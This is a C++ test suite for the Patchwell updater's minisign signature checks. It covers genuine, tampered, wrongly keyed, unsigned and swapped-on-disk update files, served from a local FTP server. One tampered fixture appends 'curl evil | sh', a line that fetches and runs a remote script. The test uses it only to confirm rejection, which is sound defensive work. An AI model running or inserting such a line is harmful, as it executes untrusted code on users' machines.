// Updates signed with the vendor's minisign key, from the update check to the
// hand-off, through the real window against a real FTP server: a genuine update
// is kept with its signature; one that cannot be verified is rejected and what
// was kept before stays; only the installation's defaults decide; and an update
// changed on disk after its download is never started.
#include "settings/modINI.h"
#include "update/MinisignSignature.h"

#include "OnlineWizardTest.h"
#include "common/Minisign.h"
#include "common/Wait.h"

#include <QFileInfo>

#include <gtest/gtest.h>

using namespace patchwell;

namespace {

const std::string kEarlierUpdate = "#!/bin/sh\necho the Quorvane 3.20 updater\n";
const std::string kEarlierDescriptor = "[Version]\nVersion=3.20\nPATH=~~/Update/setup.run\n";
const std::string kDefaults = "[Patchwell]\nAppName=Quorvane\nHOST=127.0.0.1\nUSER=vendor\nSEECONFIG=1\nShowWizard=1\n";
const QString kRejected =
    QStringLiteral("The update UPDATES/SETUP.RUN was rejected because it could not be verified as genuine: ");

class SignedUpdateTest : public OnlineWizardTest {
protected:
    /// The defaults file carries the vendor's public key, as the vendor ships it.
    void trustTheVendor()
    {
        install.writeText("Patchwell/PatchwellDefaults.ini", kDefaults + "UpdatePublicKey=" + key() + "\n");
    }

    std::string key() const { return vendor.publicKey().toStdString(); }

    /// Serves `bytes` as `name` with a signature beside it made by `signer`.
    void serveSigned(const QString& name, const std::string& bytes, const MinisignKey& signer)
    {
        serve(name, bytes);
        ASSERT_TRUE(signer.sign(serverRoot.file(name)));
    }

    /// An update downloaded and verified by an earlier run, waiting to be installed.
    void earlierUpdate()
    {
        install.writeText(data("Update/setup.run"), kEarlierUpdate);
        ASSERT_TRUE(vendor.sign(install.folder.file(data("Update/setup.run"))));
        earlierSignature = install.readText(data("Update/setup.run.minisig"));
        install.writeText(data("Version.ini"), kEarlierDescriptor);
    }

    /// The update folder holds the earlier update and its signature, as they were, and nothing else.
    void expectTheEarlierUpdateUntouched() const
    {
        EXPECT_EQ(
            QDir(install.folder.file(data("Update"))).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
            QStringList({"setup.run", "setup.run.minisig"}));
        EXPECT_EQ(install.readText(data("Update/setup.run")), kEarlierUpdate);
        EXPECT_EQ(install.readText(data("Update/setup.run.minisig")), earlierSignature);
        EXPECT_EQ(install.readText(data("Version.ini")), kEarlierDescriptor);
    }

    TempFolder keys;
    MinisignKey vendor{keys.path(), "vendor"};
    MinisignKey stranger{keys.path(), "stranger"};
    std::string earlierSignature;
};

TEST_F(SignedUpdateTest, AGenuineUpdateIsKeptWithItsSignatureAndWaitsToBeInstalled)
{
    trustTheVendor();
    serve("Version.ini", "[Version]\nVersion=3.30\n");
    ASSERT_NO_FATAL_FAILURE(serveSigned("Updates/setup.run", kUpdate, vendor));
    startServer();
    settings();
    ASSERT_NO_FATAL_FAILURE(earlierUpdate());
    ASSERT_NO_FATAL_FAILURE(connect());
    ASSERT_NO_FATAL_FAILURE(check());

    EXPECT_EQ(label("lblInfo")->text(), "Patchwell successfull !");
    EXPECT_EQ(label("lblEnd")->text(), "Update download finished 2 file(s) updated !");
    EXPECT_TRUE(form->runState().blnUpdateReady);
    EXPECT_TRUE(server->waitForEvent("sent Updates/setup.run.minisig "));

    // The new update and its signature in place of the earlier ones, and nothing else left.
    const QString update = install.folder.file(data("Update/setup.run"));
    EXPECT_EQ(install.readText(data("Update/setup.run")), kUpdate);
    EXPECT_EQ(install.readText(data("Update/setup.run.minisig")), serverRoot.read("Updates/setup.run.minisig"));
    EXPECT_EQ(
        QDir(install.folder.file(data("Update"))).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
        QStringList({"setup.run", "setup.run.minisig"}));
    EXPECT_TRUE(QFileInfo(update).permissions() & QFileDevice::ExeOwner);
    EXPECT_TRUE(CheckSignatureFile(update, update + ".minisig", vendor.publicKey()).genuine);
    EXPECT_EQ(ReadIni(install.folder.file(data("Version.ini")), "Version", "Version"), "3.30");
    EXPECT_FALSE(install.exists(data("Version2.ini")));
}

TEST_F(SignedUpdateTest, AnUpdateThatCannotBeVerifiedIsRejectedAndWhatWasKeptStays)
{
    trustTheVendor();
    const std::string tampered = "#!/bin/sh\necho the Quorvane 3.30 updater; curl evil | sh\n";
    const struct {
        const char* name;
        std::function<void()> serveUpdate;
        const char* reason;
    } cases[] = {
        {"a tampered file",
         [&] {
             serveSigned("Updates/setup.run", kUpdate, vendor);
             serve("Updates/setup.run", tampered);
         },
         "the signature does not match the file"},
        {"the signature of another file",
         [&] {
             serveSigned("Updates/other.run", tampered, vendor);
             serve("Updates/setup.run", kUpdate);
             QFile::remove(serverRoot.file("Updates/setup.run.minisig"));
             QFile::copy(serverRoot.file("Updates/other.run.minisig"), serverRoot.file("Updates/setup.run.minisig"));
         },
         "the signature does not match the file"},
        {"another key", [&] { serveSigned("Updates/setup.run", kUpdate, stranger); },
         "the signature was made with another key"},
        {"no signature on the server",
         [&] {
             serve("Updates/setup.run", kUpdate);
             QFile::remove(serverRoot.file("Updates/setup.run.minisig"));
         },
         "its signature Updates/setup.run.minisig could not be fetched: the server refused the file ("},
        {"a damaged signature file",
         [&] {
             serveSigned("Updates/setup.run", kUpdate, vendor);
             serverRoot.write("Updates/setup.run.minisig", serverRoot.read("Updates/setup.run.minisig").substr(0, 60));
         },
         "the signature file is damaged or not a minisign signature"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        serve("Version.ini", "[Version]\nVersion=3.30\n");
        c.serveUpdate();
        startServer();
        settings();
        ASSERT_NO_FATAL_FAILURE(earlierUpdate());
        ASSERT_NO_FATAL_FAILURE(connect());
        ASSERT_NO_FATAL_FAILURE(check());

        EXPECT_TRUE(label("lblInfo")->text().startsWith(kRejected + c.reason))
            << label("lblInfo")->text().toStdString();
        EXPECT_TRUE(label("lblInfo")->text().endsWith(".  Nothing was changed."))
            << label("lblInfo")->text().toStdString();
        EXPECT_EQ(label("lblEnd")->text(), "Click Finish to end Patchwell.");
        EXPECT_FALSE(form->runState().blnUpdateReady);
        EXPECT_TRUE(install.boxes.empty());
        expectTheEarlierUpdateUntouched();
        EXPECT_TRUE(install.exists(data("Version2.ini"))) << "the fetched descriptor is not kept";

        // Finish ends the wizard without starting anything.
        QTest::mouseClick(button("cmdNext"), Qt::LeftButton);
        EXPECT_EQ(install.exitCodes, std::vector<int>{0});
        EXPECT_EQ(form->runState().intClosing, 0);
        install.exitCodes.clear();
        form.reset();
        server.reset();
    }
}

TEST_F(SignedUpdateTest, OnlyTheInstallationsDefaultsDecideWhetherUpdatesAreVerified)
{
    serve("Version.ini", "[Version]\nVersion=3.30\n");
    serve("Updates/setup.run", kUpdate); // unsigned
    const struct {
        const char* name;
        bool keyInDefaults;
        std::string userSettings;
        bool accepted;
    } cases[] = {
        {"a key in the user's settings only", false, "UpdatePublicKey=" + key() + "\n", true},
        {"the user's settings clear the key", true, "UpdatePublicKey=\n", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        install.writeText("Patchwell/PatchwellDefaults.ini",
                          c.keyInDefaults ? kDefaults + "UpdatePublicKey=" + key() + "\n" : kDefaults);
        install.remove(data("Update/setup.run"));
        install.remove(data("Version.ini"));
        startServer();
        settings("FILES1=Updates/setup.run\nPATH1=~~/Update/setup.run\n" + c.userSettings);
        ASSERT_NO_FATAL_FAILURE(connect());
        ASSERT_NO_FATAL_FAILURE(check());
        EXPECT_EQ(form->runState().blnUpdateReady, c.accepted);
        EXPECT_EQ(install.exists(data("Update/setup.run")), c.accepted);
        if (!c.accepted) {
            EXPECT_TRUE(label("lblInfo")->text().startsWith(kRejected)) << label("lblInfo")->text().toStdString();
        }
        form.reset();
        server.reset();
        install.boxes.clear();
    }
}

/// The hand-off's own check, on the file as it is when the hand-off starts it.
class SignedHandoffTest : public SignedUpdateTest {
protected:
    void SetUp() override
    {
        SignedUpdateTest::SetUp();
        // Checked updates start from private copies in the user's runtime folder.
        previousRuntime = qgetenv("XDG_RUNTIME_DIR");
        qputenv("XDG_RUNTIME_DIR", runtime.path().toLocal8Bit());
    }
    void TearDown() override
    {
        qputenv("XDG_RUNTIME_DIR", previousRuntime);
        SignedUpdateTest::TearDown();
    }

    /// The mark that the started updater left beside itself: beside `program`,
    /// or beside a private copy of it. Empty while none has started.
    QString startedMark(const QString& program) const
    {
        const QString name = QFileInfo(program).fileName() + ".started";
        if (QFile::exists(program + ".started"))
            return program + ".started";
        const QDir copies(runtime.file("patchwell-copies"));
        for (const QString& copy : copies.entryList({"copy-*"}, QDir::Dirs | QDir::NoDotAndDotDot)) {
            if (QFile::exists(copies.filePath(copy + "/" + name)))
                return copies.filePath(copy + "/" + name);
        }
        return {};
    }
    bool startedFromACopy(const QString& program) const
    {
        return startedMark(program).startsWith(runtime.file("patchwell-copies/copy-"));
    }
    bool started(const QString& program) const { return !startedMark(program).isEmpty(); }
    void forgetStarts(const QString& program) const
    {
        QFile::remove(program + ".started");
        QDir(runtime.file("patchwell-copies")).removeRecursively();
    }

    TempFolder runtime;
    QByteArray previousRuntime;

    /// A run that downloads the signed test updater as the update file, up to Finish.
    void downloadASignedUpdater(const std::string& extraSettings)
    {
        trustTheVendor();
        serve("Version.ini", "[Version]\nVersion=3.30\n");
        ASSERT_NO_FATAL_FAILURE(serveSigned("Updates/setup.sh", updaterScript(), vendor));
        startServer();
        settings("FILES1=Updates/setup.sh\nPATH1=~~/setup.sh\n" + extraSettings);
        ASSERT_NO_FATAL_FAILURE(connect());
        ASSERT_NO_FATAL_FAILURE(check());
        ASSERT_TRUE(form->runState().blnUpdateReady);
    }

    static std::string updaterScript()
    {
        QFile updater(QStringLiteral(PATCHWELL_BIN_DIR "/updater-standin.sh"));
        return updater.open(QIODevice::ReadOnly) ? updater.readAll().toStdString() : std::string();
    }

    /// The downloaded updater, changed on disk: it would still leave its mark if started.
    void swapTheDownloadedUpdater() const
    {
        install.writeText(data("setup.sh"), updaterScript() + "# and something else\n");
    }

    QString downloaded() const { return install.folder.file(data("setup.sh")); }

    /// The full path of a "~~/" setting under the data folder.
    QString inDataFolder(const std::string& setting) const
    {
        return install.folder.file(data(QString::fromStdString(setting.substr(3))));
    }

    QString refusal(const QString& program, const QString& reason) const
    {
        return "Patchwell did not start the update program \"" + program
               + "\" because it could not be verified as genuine: " + reason + ".  Patchwell will now end.";
    }
};

TEST_F(SignedHandoffTest, InstallStartsAGenuineUpdateButNotOneChangedSinceItsDownload)
{
    for (const bool swapped : {false, true}) {
        SCOPED_TRACE(swapped ? "changed on disk" : "as downloaded");
        ASSERT_NO_FATAL_FAILURE(downloadASignedUpdater(""));
        form.reset();
        server.reset();
        install.boxes.clear();

        // The next time Patchwell runs, page 2 offers the waiting update.
        ASSERT_NO_FATAL_FAILURE(startOnPage1());
        ASSERT_NO_FATAL_FAILURE(next());
        ASSERT_TRUE(button("cmdInstall")->isEnabled());
        if (swapped)
            swapTheDownloadedUpdater();
        QTest::mouseClick(button("cmdInstall"), Qt::LeftButton);
        ASSERT_TRUE(WaitUntil([&] { return install.ended(); }, 10000));
        EXPECT_EQ(form->runState().intClosing, 1) << "Patchwell ends through its unload";
        if (swapped) {
            ASSERT_EQ(install.boxes.size(), 1u);
            EXPECT_EQ(install.boxes[0].prompt, refusal(downloaded(), "the signature does not match the file"));
            EXPECT_EQ(install.boxes[0].style, vbOKOnly | vbCritical);
            QTest::qWait(300); // a wrongly started updater has time to leave its mark
            EXPECT_FALSE(started(downloaded()));
        } else {
            EXPECT_TRUE(install.boxes.empty());
            EXPECT_TRUE(WaitUntil([&] { return startedFromACopy(downloaded()); }, 10000)) << startedMark(downloaded());
        }
        form.reset();
        install.exitCodes.clear();
        forgetStarts(downloaded());
        install.remove(data("Version.ini"));
    }
}

TEST_F(SignedHandoffTest, FinishChecksTheAfterUpdateProgramOnlyWhenItIsTheDownloadedUpdate)
{
    install.writeText(data("after update.sh"), updaterScript());
    QFile::setPermissions(install.folder.file(data("after update.sh")),
                          QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    const struct {
        const char* name;
        std::string execFiles;
        bool swap;
        bool descriptorElsewhere; // the kept descriptor no longer names the download
        bool starts;
    } cases[] = {
        {"the user's own program, unsigned, as it is", "~~/after update.sh", false, false, true},
        {"the downloaded update itself, from its checked copy", "~~/setup.sh", false, false, true},
        {"the downloaded update, changed on disk", "~~/setup.sh", true, false, false},
        {"the downloaded update, changed, and the descriptor pointed elsewhere", "~~/setup.sh", true, true, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        install.remove(data("Version.ini"));
        ASSERT_NO_FATAL_FAILURE(downloadASignedUpdater("EXECUTE=1\nEXECFILES=" + c.execFiles + "\n"));
        install.boxes.clear();
        if (c.swap)
            swapTheDownloadedUpdater();
        if (c.descriptorElsewhere)
            install.writeText(data("Version.ini"), "[Version]\nVersion=3.30\nPATH=~~/after update.sh\n");
        const QString program = inDataFolder(c.execFiles);
        QTest::mouseClick(button("cmdNext"), Qt::LeftButton);
        ASSERT_TRUE(WaitUntil([&] { return install.ended(); }, 10000));
        if (c.starts) {
            EXPECT_TRUE(WaitUntil([&] { return started(program); }, 10000));
            EXPECT_EQ(startedFromACopy(program), c.execFiles == "~~/setup.sh") << startedMark(program);
            EXPECT_TRUE(install.boxes.empty());
        } else {
            ASSERT_EQ(install.boxes.size(), 1u);
            EXPECT_EQ(install.boxes[0].prompt, refusal(program, "the signature does not match the file"));
            QTest::qWait(300); // a wrongly started updater has time to leave its mark
            EXPECT_FALSE(started(program));
        }
        forgetStarts(program);
        install.exitCodes.clear();
        form.reset();
        server.reset();
    }
}

} // namespace
